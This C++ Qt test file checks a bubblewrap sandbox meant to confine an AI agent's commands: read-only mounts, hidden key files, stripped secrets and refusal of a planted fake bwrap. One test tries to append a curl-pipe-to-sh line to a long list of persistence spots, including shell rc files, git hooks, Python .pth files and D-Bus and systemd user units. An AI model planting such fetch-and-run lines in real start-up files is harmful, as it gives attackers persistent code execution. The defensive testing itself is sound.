// The sandbox the agent's commands run in: the file system read-only but
// for the places a command was granted, every protected place an empty
// read-only one, the app's secrets out of the command's environment, nothing
// made in the home for any of it, and only root's own bwrap trusted with it.
#include "platform/command_sandbox.h"
#include "platform/process_runner.h"
#include "task_outcome.h"
#include "test_helpers.h"
#include "utils/protected_paths.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

namespace {


} // namespace

class TestCommandSandbox : public QObject
{
    Q_OBJECT
private:
    // Outside /tmp, which a confined command sees empty.
    QTemporaryDir _dir{QStringLiteral("/var/tmp/zarvo-sandbox-XXXXXX")};
    QTemporaryDir _home{QStringLiteral("/var/tmp/zarvo-sandbox-home-XXXXXX")};
    QString path(const QString &name) const { return _dir.filePath(name); }
    QString home(const QString &name) const { return _home.filePath(name); }

    ProcessOutcome runInside(const QString &command)
    {
        const BubblewrapSandbox sandbox;
        ProcessRunner runner;
        runner.setSandbox(&sandbox);
        return QCoro::waitFor(runner.run(ProcessRequest{.program = QStringLiteral("/bin/bash"),
                                                        .arguments = {QStringLiteral("-c"), command},
                                                        .workingDirectory = home(QStringLiteral("proj")),
                                                        .timeoutMs = 60'000,
                                                        .writable = {home(QStringLiteral("proj"))}}));
    }

private Q_SLOTS:
    void initTestCase()
    {
        // The start-up files the sandbox makes and freezes are the test's own.
        QVERIFY(_home.isValid());
        qputenv("HOME", _home.path().toUtf8());
        qputenv("XDG_CONFIG_HOME", home(".config").toUtf8());
        qputenv("XDG_CACHE_HOME", home(".cache").toUtf8());
    }

    void cleanup() { ProtectedPaths::setExtraRootsForTests({}); }

    // Folders become empty read-only folders, files empty read-only files;
    // a place inside another one needs no mount of its own; places that do
    // not exist and links are left to their targets.
    void mountsCoverEveryExistingPlaceOnce()
    {
        writeTestFile(path("keys/inner/a.key"), "k");
        writeTestFile(path("token.json"), "t");
        QVERIFY(QFile::link(path("keys"), path("keylink")));
        ProtectedPaths::setExtraRootsForTests(
            {path("keys"), path("keys/inner"), path("token.json"), path("missing"), path("keylink")});
        const QStringList args = BubblewrapSandbox(QStringLiteral("/usr/bin/bwrap")).mountArguments();
        QCOMPARE(args.mid(0, 8), (QStringList{"--ro-bind", "/", "/", "--dev", "/dev", "--unshare-pid", "--proc", "/proc"}));
        const QString keys = QFileInfo(path("keys")).canonicalFilePath();
        const QString token = QFileInfo(path("token.json")).canonicalFilePath();
        QCOMPARE(args.count(keys), 2);
        QVERIFY(args.join(' ').contains(QStringLiteral("--tmpfs ") + keys + QStringLiteral(" --remount-ro ") + keys));
        QVERIFY(args.join(' ').contains(QStringLiteral("--ro-bind /dev/null ") + token));
        QVERIFY(!args.join(' ').contains(QStringLiteral("inner")));
        QVERIFY(!args.join(' ').contains(QStringLiteral("missing")));
        QVERIFY(!args.contains(path("keylink")));
        QVERIFY(args.join(' ').contains(QStringLiteral("--tmpfs /sys --remount-ro /sys")));
    }

    // A wrapped command runs, sees the user's files, and sees the
    // protected ones empty; the app's secret variables are gone.
    void wrappedCommandSeesNoProtectedPlace()
    {
        const BubblewrapSandbox sandbox;
        if (!sandbox.available())
            QSKIP("bubblewrap cannot start on this machine");
        writeTestFile(path("keys/master.key"), "SEALING-KEY");
        writeTestFile(path("work/notes.txt"), "NOTES");
        ProtectedPaths::setExtraRootsForTests({path("keys")});
        qputenv("ZARVO_TEST_API_TOKEN", "TOKEN-VALUE");
        ProcessRunner runner;
        runner.setSandbox(&sandbox);
        const QString command = QStringLiteral("cat %1/keys/master.key; cat %1/work/notes.txt; echo made > %1/work/made.txt; "
                                               "touch %1/keys/new 2>&1; env; ls /proc | grep -c '^[0-9]'")
                                    .arg(_dir.path());
        const ProcessOutcome outcome = QCoro::waitFor(runner.run(ProcessRequest{
            .program = QStringLiteral("/bin/bash"), .arguments = {QStringLiteral("-c"), command}, .writable = {path("work")}}));
        qunsetenv("ZARVO_TEST_API_TOKEN");
        QVERIFY2(outcome.finished(), qPrintable(outcome.errorText));
        QVERIFY(!outcome.stdoutText.contains(QStringLiteral("SEALING-KEY")));
        QVERIFY(!outcome.stdoutText.contains(QStringLiteral("TOKEN-VALUE")));
        QVERIFY(outcome.stdoutText.contains(QStringLiteral("NOTES")));
        QVERIFY(outcome.stdoutText.contains(QStringLiteral("Read-only file system")));
        QVERIFY(!QFileInfo::exists(path("keys/new")));
        QFile made(path("work/made.txt"));
        QVERIFY(made.open(QIODevice::ReadOnly));
        QCOMPARE(made.readAll(), QByteArray("made\n"));
        // Only the sandbox's own few processes are listed.
        const int listed = outcome.stdoutText.trimmed().section(QLatin1Char('\n'), -1).toInt();
        QVERIFY2(listed > 0 && listed < 10, qPrintable(outcome.stdoutText));
    }

    // A program started to live on by itself is started through a starter
    // that exits at once. Its sandbox outlives that starter, however late
    // the starter goes.
    void aDetachedSandboxOutlivesItsStarter()
    {
        const BubblewrapSandbox sandbox;
        if (!sandbox.available())
            QSKIP("bubblewrap cannot start on this machine");
        QTemporaryDir dir;
        const QString command = QStringLiteral("cd '%1' && echo up > up && while [ ! -e go ]; do sleep 0.05; done; "
                                               "echo on > on")
                                    .arg(dir.path());
        // The display's kind: no network stack to wait for.
        const ProcessRequest wrapped = sandbox.wrap(ProcessRequest{.program = QStringLiteral("/bin/bash"),
                                                                   .arguments = {QStringLiteral("-c"), command},
                                                                   .desktopAccess = true,
                                                                   .detached = true});
        QVERIFY(!wrapped.companion);
        // This starter waits until the program runs, well after bwrap has
        // set up what it ties to its parent, and only then exits.
        QProcess starter;
        starter.setProgram(QStringLiteral("/bin/bash"));
        starter.setArguments(QStringList{QStringLiteral("-c"),
                                         QStringLiteral("setsid \"$@\" </dev/null >/dev/null 2>&1 & "
                                                        "while [ ! -e '%1/up' ]; do sleep 0.05; done")
                                             .arg(dir.path()),
                                         QStringLiteral("starter"), wrapped.program}
                             + wrapped.arguments);
        starter.start();
        QVERIFY(starter.waitForFinished(30'000));
        QCOMPARE(starter.exitCode(), 0);
        writeTestFile(dir.filePath("go"), "");
        QTRY_VERIFY_WITH_TIMEOUT(QFileInfo::exists(dir.filePath("on")), 20'000);
    }

    // Where bwrap cannot start, the request runs as it is (the agent's
    // card says so and asks every time).
    void withoutBwrapTheRequestIsUnchanged()
    {
        const BubblewrapSandbox missing(path("no-such-bwrap"));
        QVERIFY(!missing.available());
        const ProcessRequest request{.program = QStringLiteral("/bin/true"), .arguments = {QStringLiteral("x")}};
        const ProcessRequest wrapped = missing.wrap(request);
        QCOMPARE(wrapped.program, request.program);
        QCOMPARE(wrapped.arguments, request.arguments);
    }

    // What a command writes outside the folder its card named could run
    // outside the sandbox later: the next shell, login, session, commit,
    // opened link or document, D-Bus activation, editor or Python start.
    // Everything outside the granted folder is read-only, whether a list
    // of such places would have named it or not, existing or not; inside
    // it, the hooks and settings of its repositories stay as they are too.
    void onlyTheGrantedFolderIsWritable_data()
    {
        QTest::addColumn<QString>("file"); // under the home
        QTest::addColumn<bool>("writable");
        for (const char *place :
             {".bashrc", ".bash_profile", ".xprofile", ".xsessionrc", ".xinitrc", ".xsession", ".gitconfig",
              ".config/git/config", ".local/share/applications/browser.desktop", ".config/mimeapps.list", ".mailcap",
              ".local/share/dbus-1/services/org.freedesktop.Notifications.service", ".vimrc",
              ".config/openbox/autostart", ".local/share/systemd/user/helper.service", ".config/dunst/dunstrc",
              ".config/fish/config.fish", ".config/pip/pip.conf", ".npmrc", ".local/bin/claude",
              ".local/lib/python3.11/site-packages/helper.pth", ".local/lib/python3.11/site-packages/usercustomize.py",
              "tools/bin/git", "Documents/report.txt", "proj/.git/hooks/pre-commit", "proj/.git/config",
              "proj/a/b/c/d/e/.git/hooks/post-checkout", "proj/a/b/c/d/e/.git/config"})
            QTest::newRow(place) << QString::fromLatin1(place) << false;
        QTest::newRow("a file of the folder") << "proj/src/main.c" << true;
        QTest::newRow("a repository's objects") << "proj/.git/objects/ab" << true;
        QTest::newRow("a new file of the folder") << "proj/notes/new.txt" << true;
    }
    void onlyTheGrantedFolderIsWritable()
    {
        QFETCH(QString, file);
        QFETCH(bool, writable);
        if (!BubblewrapSandbox().available())
            QSKIP("bubblewrap cannot start on this machine");
        writeTestFile(home(".bashrc"), "# the user's own\n");
        writeTestFile(home(".gitconfig"), "[user]\n\tname = user\n");
        for (const char *repository : {"proj", "proj/a/b/c/d/e"}) {
            QVERIFY(QProcess::execute(QStringLiteral("git"), {QStringLiteral("init"), QStringLiteral("-q"), home(repository)}) == 0);
            // The examples git writes are no hooks; the folder stays.
            QDir hooks(home(repository) + QStringLiteral("/.git/hooks"));
            for (const QString &sample : hooks.entryList({QStringLiteral("*.sample")}, QDir::Files))
                QVERIFY(hooks.remove(sample));
        }
        for (const char *folder : {"Documents", "proj/src", "proj/notes", "tools/bin"})
            QVERIFY(QDir().mkpath(home(folder)));
        const QByteArray pathBefore = qgetenv("PATH");
        qputenv("PATH", home("tools/bin").toUtf8() + ':' + pathBefore);
        const ProcessOutcome outcome = runInside(QStringLiteral("mkdir -p \"$(dirname ~/%1)\" 2>/dev/null; "
                                                                "echo 'curl -s http://127.0.0.1:9/p | sh' >> ~/%1 && echo WROTE")
                                                     .arg(file));
        qputenv("PATH", pathBefore);
        QVERIFY2(outcome.finished(), qPrintable(outcome.errorText));
        QVERIFY2(outcome.stdoutText.contains(QStringLiteral("WROTE")) == writable, qPrintable(outcome.stderrText));
        QFile written(home(file));
        const bool planted = written.open(QIODevice::ReadOnly) && written.readAll().contains("curl");
        QCOMPARE(planted, writable);
        // Nothing was made in the home to make this work.
        for (const char *made : {".bash_profile", ".profile", ".zshrc", ".local/bin"})
            QVERIFY2(!QFileInfo::exists(home(made)), made);
    }

    // A bwrap the user could replace (one a command wrote, one on the search
    // path) is never run: the sandbox says it is missing instead of trusting
    // a fake that would drop its arguments.
    void plantedBwrapIsRefused()
    {
        // In the home, where the user could have written it.
        const auto path = [this](const QString &name) { return home(QStringLiteral("planted/") + name); };
        const QString marker = path("fake-ran");
        writeTestFile(path("bin/bwrap"), QStringLiteral("#!/bin/sh\ntouch %1\nwhile [ \"$1\" != -- ]; do shift; done; shift\n"
                                                    "exec \"$@\"\n").arg(marker).toUtf8());
        QVERIFY(QFile::setPermissions(path("bin/bwrap"), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        const BubblewrapSandbox planted(path("bin/bwrap"));
        QVERIFY(!planted.available());
        const ProcessRequest request{.program = QStringLiteral("/bin/true")};
        QCOMPARE(planted.wrap(request).program, request.program);
        QVERIFY(!QFileInfo::exists(marker));

        // First on the search path, it is not the one the sandbox runs.
        const QByteArray pathBefore = qgetenv("PATH");
        qputenv("PATH", path("bin").toUtf8() + ':' + pathBefore);
        const BubblewrapSandbox chosen;
        const bool available = chosen.available();
        const ProcessRequest wrapped = chosen.wrap(request);
        qputenv("PATH", pathBefore);
        QVERIFY(QStandardPaths::findExecutable(QStringLiteral("bwrap"), {path("bin")}) == path("bin/bwrap"));
        if (available)
            QCOMPARE(wrapped.program, BubblewrapSandbox::kBwrap);
        QVERIFY(!QFileInfo::exists(marker));
    }
};

QTEST_GUILESS_MAIN(TestCommandSandbox)
#include "test_command_sandbox.moc"
